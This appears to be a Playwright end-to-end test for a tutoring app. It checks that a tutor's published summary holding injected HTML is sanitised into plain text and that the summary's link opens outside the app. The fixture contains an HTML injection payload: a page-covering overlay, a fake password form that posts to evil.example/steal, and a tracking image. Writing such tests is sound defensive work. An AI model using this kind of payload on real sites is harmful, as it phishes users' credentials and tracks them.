import { expect, test } from './fixtures';

// A published summary that tried to restyle the app, cover it, phish a password, track the reader and
// move the app's own window away.
const HOSTILE_SUMMARY = [
  '<style>ion-title{color:rgb(255,0,0)!important;font-size:40px}</style>',
  '<div id="cover" style="position:fixed;inset:0;z-index:99999;background:#fff">',
  '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Log in</button></form>',
  '</div>',
  '<img src="https://evil.example/track.gif" alt="">',
  '<p>Read <a href="https://evil.example/login">my page</a></p>',
].join('');

// The Content Security Policy already refuses the summary's inline styles while the sanitiser parses them.
test.use({
  allowedCspViolations: [/^style-src-(elem|attr) blocked inline$/],
  allowedConsoleErrors: [/^Applying inline style violates the following Content Security Policy directive/],
});

test('a hostile tutor summary shows as plain text and its link opens outside the app', async ({ page }) => {
  const outside: string[] = [];
  await page.context().route('https://evil.example/**', (route) => {
    outside.push(route.request().url());
    return route.fulfill({ contentType: 'text/plain', body: 'outside' });
  });
  await page.route('**/api/api/tutor/gtdapp*', async (route) => {
    const reply = await route.fetch();
    const tutor = (await reply.json()) as Record<string, unknown>;
    await route.fulfill({ response: reply, json: { ...tutor, Summary: HOSTILE_SUMMARY } });
  });

  await page.clock.install();
  await page.goto('/');
  await page.getByRole('button', { name: 'Learn more' }).click();
  await page.getByRole('button', { name: 'Start without signing up' }).click();
  const firstRow = page.locator('.search-tutor').first();
  await firstRow.waitFor();
  // Taps within 300 ms of the list being built are ignored.
  await page.clock.fastForward(350);
  await firstRow.click();
  const profile = page.locator('.profile-screen');
  await profile.getByRole('button', { name: 'Comments' }).click();
  const summary = profile.locator('.profile-summary');
  await expect(summary).toContainText('Read my page');

  await expect(summary.locator('style, form, input, img, [style], #cover')).toHaveCount(0);
  await expect(page.locator('#menu-frame-content ion-title')).not.toHaveCSS('color', 'rgb(255, 0, 0)');
  const appUrl = page.url();
  const opened = page.context().waitForEvent('page');
  await summary.getByRole('link', { name: 'my page' }).click();
  await (await opened).waitForURL('https://evil.example/login');
  expect(page.url()).toBe(appUrl);
  expect(outside).toEqual(['https://evil.example/login']);
});
